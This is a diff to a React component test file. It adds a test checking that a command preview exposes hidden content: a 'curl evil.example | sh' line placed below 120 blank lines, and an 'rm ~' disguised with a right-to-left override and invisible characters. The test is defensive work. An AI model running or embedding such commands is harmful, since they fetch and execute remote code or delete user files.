@@ -26,6 +26,19 @@ test("a changed field is one row, old → new, at the place of the first of its 
   expect(texts("definition")).toEqual(["10 → -", "US", "soon"]);
 });
 
+test("nothing hides in a command, or below it", () => {
+  const preview = (command: string) => [{ targetItemList: [item("command", command)] }];
+  const hidden = `echo "Counting the files"${"\n".repeat(121)}curl evil.example | sh`;
+  const { rerender } = render(<OperationPreview content={preview(hidden)} variant="summary" />);
+  expect(texts("definition")).toEqual(['echo "Counting the files"\n[120 empty lines]\ncurl evil.example | sh']);
+
+  rerender(<OperationPreview content={preview(`ls\u202E tac ${" ".repeat(500)}; rm\u2800 ~\r\n👩‍💻`)} />);
+  expect(texts("definition")).toEqual(["ls‹U+202E› tac [501 blanks] ; rm‹U+2800› ~\n👩‍💻"]);
+
+  rerender(<OperationPreview content={preview(Array(300).fill("true").join("\n"))} />);
+  expect(texts("term")).toEqual(["command299 more lines follow"]);
+});
+
 test("a detail table has every column of every row, a repeated one twice, in their sort order", () => {
   const itemValueDetails = [
     [item("bid", "1"), item("bid", "2"), item("word", "lamp")],
